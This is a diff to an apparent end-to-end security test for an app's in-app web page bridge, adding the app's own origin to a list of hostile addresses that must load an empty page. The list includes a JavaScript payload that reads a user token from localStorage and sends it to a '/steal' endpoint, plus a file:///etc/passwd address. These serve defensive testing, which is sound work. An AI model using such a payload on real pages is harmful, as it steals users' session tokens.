@@ -3,7 +3,7 @@ import { expect, test } from './fixtures'
 import { openServicePage } from './shellControl'
 
 /** What a page of the service might try to make the app load in place of a web page. */
-function hostileAddresses(web: string): string[] {
+function hostileAddresses(web: string, app: string): string[] {
   const steal =
     "(function(){var u=JSON.parse(top.localStorage.getItem('userinfo'));top.__stolen=u.token;" +
     `fetch('${web}/steal?token='+encodeURIComponent(u.token),{mode:'no-cors'})})()`
@@ -15,10 +15,13 @@ function hostileAddresses(web: string): string[] {
     `blob:${web}/5b0d7c1e-0000-4000-8000-000000000000`,
     'file:///etc/passwd',
     'about:blank',
+    // The app itself: a second app in the frame would share the first one's storage.
+    `${app}/`,
+    `${app}/index.html#/tabs`,
   ]
 }
 
-test('in-app web page: a service page asking for a script, data, blob, file or blank address gets an empty page, and the token goes nowhere', async ({ page, request }) => {
+test('in-app web page: a service page asking for a script, data, blob, file or blank address, or the app itself, gets an empty page, and the token goes nowhere', async ({ page, request }) => {
   const { user, web } = await openServicePage(page, request, '/bridge-test')
   const token = String(user.token)
   const service = page.locator('[data-route="/inweb"]').first()
@@ -31,7 +34,7 @@ test('in-app web page: a service page asking for a script, data, blob, file or b
   page.on('request', (r) => seen.push(r))
 
   const pages = page.locator('[data-route="/inweb"]')
-  for (const url of hostileAddresses(web)) {
+  for (const url of hostileAddresses(web, await page.evaluate(() => location.origin))) {
     await test.step(JSON.stringify(url.slice(0, 24)), async () => {
       await serviceFrame.locator('#bridge-result').evaluate((el) => (el.textContent = '无'))
       const command = JSON.stringify({ method: 'openAppPage', data: { path: '/inweb', params: { url }, off: false, offAll: false }, callback: 'onBridgeResult' })
